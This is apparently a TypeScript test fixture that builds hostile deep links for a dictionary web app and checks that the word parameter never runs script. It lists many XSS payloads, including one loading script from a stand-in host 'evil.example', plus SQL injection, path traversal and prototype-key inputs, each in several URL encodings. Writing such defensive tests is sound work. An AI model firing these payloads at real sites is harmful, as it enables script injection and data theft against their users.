// Script and markup payloads for the word of a deep link. Every payload that could run tries to set
// `window.__pwned` or to open a dialog; the tests trap both.

const JS = "window.__pwned=1";

/** The raw payloads, one per vector. */
export const SCRIPT_PAYLOADS: readonly string[] = [
  `<script>${JS}</script>`,
  `<SCRIPT>${JS}</SCRIPT>`,
  `<script src="data:text/javascript,${JS}"></script>`,
  `<script src=//evil.example/x.js></script>`,
  `</script><script>${JS}</script>`,
  `<scr<script>ipt>${JS}</scr</script>ipt>`,
  `"><script>${JS}</script>`,
  `'><script>${JS}</script>`,
  `</title><script>${JS}</script>`,
  `</textarea><script>${JS}</script>`,
  `</style><script>${JS}</script>`,
  `<img src=x onerror="${JS}">`,
  `<img src=x onerror=alert(1)>`,
  `<IMG SRC=x OnErRoR=${JS}>`,
  `<img src="x" onerror="&#119;indow.__pwned=1">`,
  `<img/src/onerror=${JS}>`,
  `<svg onload=${JS}>`,
  `<svg/onload=alert(1)>`,
  `<svg><script>${JS}</script></svg>`,
  `<svg><animate onbegin=${JS} attributeName=x dur=1s>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${JS}>`,
  `<body onload=${JS}>`,
  `<details open ontoggle=${JS}>`,
  `<input autofocus onfocus=${JS}>`,
  `<video><source onerror=${JS}></video>`,
  `<audio src=x onerror=${JS}>`,
  `<marquee onstart=${JS}>`,
  `<div onmouseover="${JS}" style="position:fixed;inset:0">x</div>`,
  `" autofocus onfocus="${JS}`,
  `' onmouseover='${JS}'`,
  `"style="position:fixed;inset:0" onmouseover="${JS}`,
  `<iframe src="javascript:${JS}"></iframe>`,
  `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`,
  `<object data="javascript:${JS}"></object>`,
  `<embed src="data:text/html,<script>${JS}</script>">`,
  `<a href="javascript:${JS}">tree</a>`,
  `<form action="javascript:${JS}"><button>go</button></form>`,
  `<button formaction="javascript:${JS}">x</button>`,
  `<base href="javascript:/a/-alert(1)///////">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${JS}">`,
  `<link rel="stylesheet" href="javascript:${JS}">`,
  `javascript:${JS}`,
  `JaVaScRiPt:alert(1)`,
  `java\u0000script:alert(1)`,
  `java\tscript:alert(1)`,
  `javascript&colon;alert(1)`,
  `&#106;avascript:alert(1)`,
  `data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==`,
  `vbscript:msgbox(1)`,
  `<style>@import 'javascript:${JS}';</style>`,
  `<div style="background:url(javascript:${JS})">`,
  `<div style="width: expression(${JS})">`,
  `x:expression(alert(1))`,
  `{{constructor.constructor('${JS}')()}}`,
  `{{7*7}}`,
  `\${${JS}}`,
  `\`\${alert(1)}\``,
  `#{${JS}}`,
  `<%= ${JS} %>`,
  `<template><script>${JS}</script></template>`,
  `<noscript><p title="</noscript><img src=x onerror=${JS}>">`,
  `<!--<img src="--><img src=x onerror=${JS}//">`,
  `<![CDATA[<script>${JS}</script>]]>`,
  `&lt;script&gt;${JS}&lt;/script&gt;`,
  `&#60;script&#62;${JS}&#60;/script&#62;`,
  `&#x3C;img src=x onerror=${JS}&#x3E;`,
  `%3Cscript%3E${JS}%3C%2Fscript%3E`,
  `%253Cscript%253E${JS}%253C%252Fscript%253E`,
  `\u202Eeert<script>${JS}</script>`,
  `\u200Btree\u200D<img src=x onerror=${JS}>`,
  `tree\uFEFF`,
  `\uFF1Cscript\uFF1E${JS}\uFF1C/script\uFF1E`,
  `tree\u0000<script>${JS}</script>`,
  `\u0001\u0002\u0003\u0007\u0008\u000b\u000c\u001b\u007f`,
  `tree\r\n<script>${JS}</script>`,
  `\ud800<script>${JS}</script>`,
  `tree&word=<script>${JS}</script>`,
  `tree#<img src=x onerror=${JS}>`,
  `__proto__`,
  `constructor`,
  `toString`,
  `hasOwnProperty`,
  `../../etc/passwd`,
  `C:\\Windows\\win.ini`,
  `' OR 1=1 --`,
  `"; DROP TABLE words; --`,
  `%' OR '1'='1`,
  `*`,
  `_`,
];

/**
 * The form decides how link() spells the payload in the query. Some forms go through a full
 * encoder and so have a known decoded word. "raw" and "markup-only" leave characters such as & and
 * # to the URL parser, so link() gives them no word.
 */
export type WireForm = "raw" | "component" | "double" | "form" | "after-word" | "entities" | "markup-only";

export interface HostileLink {
  /**
   * The untouched payload, also where the word differs from it, as in the double, after-word and
   * entities forms.
   */
  payload: string;
  /**
   * The form that was asked for. It keeps its name even when an ill-formed payload makes link()
   * fall back to an unencoded location.
   */
  form: WireForm;
  /** The location to open: "/dictionary?word=" and the payload in its wire form. */
  location: string;
  /** The word the app must arrive at, where the wire form fixes it exactly. */
  word?: string;
}

/**
 * Guards encodeURIComponent in link(), which throws a URIError on half a surrogate pair.
 */
function isWellFormed(text: string): boolean {
  return !/[\ud800-\udbff](?![\udc00-\udfff])|(?<![\ud800-\udbff])[\udc00-\udfff]/.test(text);
}

function htmlEntities(text: string): string {
  // One pass over the text, so the & of an inserted entity is not escaped again: "<" becomes
  // "&#60;", not "&#38;#60;".
  return text.replace(/[<>"'&]/g, (c) => `&#${c.charCodeAt(0)};`);
}

/** Percent-encodes only the characters that make markup, in lower-case hex. */
function markupOnly(text: string): string {
  // The five characters have codes from 0x22 to 0x60, so the hex has two digits without padding:
  // "<" is 60 and gives "%3c". A % already in the payload stays as it is.
  return text.replace(/[<>"'`]/g, (c) => `%${c.charCodeAt(0).toString(16)}`);
}

/**
 * Must not throw for a payload in the list, since hostileLinks builds the links in one go.
 * Ill-formed text therefore gets a location without percent-encoding and without an expected word,
 * except in the form case, which repairs it.
 */
function link(payload: string, form: WireForm): HostileLink {
  const base = "/dictionary?word=";
  const exact = isWellFormed(payload);
  switch (form) {
    case "raw":
      // No word is promised because the URL parser reads the payload's own delimiters: in
      // "tree#<img ...>" the part from # on becomes the fragment.
      return { payload, form, location: base + payload };
    case "component":
      return exact
        ? { payload, form, location: base + encodeURIComponent(payload), word: payload }
        : { payload, form, location: base + payload };
    case "double":
      // One decoding of the query must leave the inner encoding in place: "<" is sent as "%253C"
      // and the word is "%3C". Decoding it a second time would give a different word.
      return exact
        ? {
            payload,
            form,
            location: base + encodeURIComponent(encodeURIComponent(payload)),
            word: encodeURIComponent(payload),
          }
        : { payload, form, location: base + payload };
    case "form": {
      // URLSearchParams writes a space as + and turns a lone surrogate into U+FFFD instead of
      // throwing, so this case needs no check of exact. toWellFormed makes the same replacement in
      // the expected word. "' OR 1=1 --" is sent as "%27+OR+1%3D1+--".
      const query = new URLSearchParams({ word: payload }).toString();
      return { payload, form, location: `/dictionary?${query}`, word: payload.toWellFormed() };
    }
    case "after-word":
      // The ASCII prefix cannot complete a broken surrogate pair, so the check made on the payload
      // alone also holds for the joined text.
      return exact
        ? { payload, form, location: base + encodeURIComponent(`tree${payload}`), word: `tree${payload}` }
        : { payload, form, location: `${base}tree${payload}` };
    case "entities": {
      // The entities are the word itself and must arrive undecoded: "<" becomes "&#60;", which is
      // sent as "%26%2360%3B".
      const text = htmlEntities(payload);
      return exact
        ? { payload, form, location: base + encodeURIComponent(text), word: text }
        : { payload, form, location: base + text };
    }
    case "markup-only":
      // With & and # left literal the query may be cut short or split, so the resulting word is
      // not fixed here.
      return { payload, form, location: base + markupOnly(payload) };
  }
}

/**
 * hostileLinks takes its forms from this list, not from the type. A new WireForm must be added
 * here too, and the compiler does not notice when it is left out.
 */
const FORMS: readonly WireForm[] = [
  "raw",
  "component",
  "double",
  "form",
  "after-word",
  "entities",
  "markup-only",
];

/** Very long words: a pasted page of text, and markup repeated. */
export const LONG_PAYLOADS: readonly string[] = [
  "A".repeat(10_000),
  `<script>${JS}</script>`.repeat(2_000),
  "é".repeat(30_000),
  `<img src=x onerror=${JS}>`.repeat(5_000),
  "😀".repeat(20_000),
];

/**
 * Exactly `count` links: the long payloads, then every payload in every wire form, thinned evenly
 * so that each vector and each form keeps its share.
 */
export function hostileLinks(count: number): HostileLink[] {
  // Five long payloads in two forms make ten links, which are kept whole and count towards the
  // total.
  const long = LONG_PAYLOADS.flatMap((payload) => [link(payload, "component"), link(payload, "raw")]);
  // Links are grouped by payload, with the forms in the order of FORMS inside each group.
  const all = SCRIPT_PAYLOADS.flatMap((payload) => FORMS.map((form) => link(payload, form)));
  const wanted = count - long.length;
  // Fails rather than repeating links to reach the count.
  if (wanted > all.length) throw new Error(`Only ${all.length + long.length} hostile links for ${count}`);
  // The step all.length / wanted is at least 1 after the check above, so no index comes up twice.
  // With 14 links and 4 wanted the step is 3.5 and the indexes are 0, 3, 7 and 10. The choice is
  // the same on each run.
  const picked = Array.from({ length: wanted }, (_, i) => all[Math.floor((i * all.length) / wanted)]);
  return [...long, ...picked];
}

/** WordNet lemmas with quotes and slashes: real words whose text must show exactly as it is. */
export const AWKWARD_REAL_WORDS: readonly string[] = ["o'clock", "'hood", "24/7", "rock 'n' roll"];
